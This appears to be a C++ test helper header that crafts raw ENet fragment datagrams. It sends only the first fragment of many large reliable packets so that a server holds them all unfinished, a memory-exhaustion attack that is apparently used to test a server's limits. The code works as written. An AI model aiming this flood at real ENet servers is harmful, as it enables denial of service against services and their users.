#pragma once
#include <enet/enet.h>
#include <enet/protocol.h>
#include <enet/time.h>

#include <cstdint>
#include <cstring>
#include <vector>

namespace bs::test {

// The first fragment of `count` reliable packets of `totalLength` bytes on `channel`, each in a
// datagram of its own, written past ENet's sending side on `peer`'s link: the rest never comes,
// so the other side holds every one of them unfinished, as far as it lets itself. The attack
// on memory a raw ENet client can make before or after signing in.
inline void SendFirstFragments(ENetHost* host, ENetPeer* peer, int count, uint32_t totalLength,
                               uint8_t channel = 1) {
    enet_host_flush(host);  // the connect's acknowledgement first: till then the peer is not up
    constexpr uint32_t kFragment = 1024;
    const uint32_t fragments = (totalLength + kFragment - 1) / kFragment;
    const auto first = static_cast<uint16_t>(peer->channels[channel].outgoingReliableSequenceNumber + 2);
    std::vector<uint8_t> datagram(sizeof(ENetProtocolHeader) + sizeof(ENetProtocolSendFragment) + kFragment,
                                  7);
    for (int i = 0; i < count; ++i) {
        ENetProtocolHeader header{};
        header.peerID = ENET_HOST_TO_NET_16(
            static_cast<enet_uint16>(peer->outgoingPeerID | ENET_PROTOCOL_HEADER_FLAG_SENT_TIME |
                                     (peer->outgoingSessionID << ENET_PROTOCOL_HEADER_SESSION_SHIFT)));
        header.sentTime = ENET_HOST_TO_NET_16(static_cast<enet_uint16>(enet_time_get()));
        ENetProtocolSendFragment f{};
        const auto sequence = static_cast<uint16_t>(first + i);
        f.header.command = static_cast<enet_uint8>(static_cast<int>(ENET_PROTOCOL_COMMAND_SEND_FRAGMENT) |
                                                   static_cast<int>(ENET_PROTOCOL_COMMAND_FLAG_ACKNOWLEDGE));
        f.header.channelID = channel;
        f.header.reliableSequenceNumber = ENET_HOST_TO_NET_16(sequence);
        f.startSequenceNumber = ENET_HOST_TO_NET_16(sequence);
        f.dataLength = ENET_HOST_TO_NET_16(static_cast<enet_uint16>(kFragment));
        f.fragmentCount = ENET_HOST_TO_NET_32(fragments);
        f.fragmentNumber = 0;
        f.totalLength = ENET_HOST_TO_NET_32(totalLength);
        f.fragmentOffset = 0;
        std::memcpy(datagram.data(), &header, sizeof header);
        std::memcpy(datagram.data() + sizeof header, &f, sizeof f);
        ENetBuffer buffer{datagram.data(), datagram.size()};
        enet_socket_send(host->socket, &peer->address, &buffer, 1);
    }
}

}  // namespace bs::test
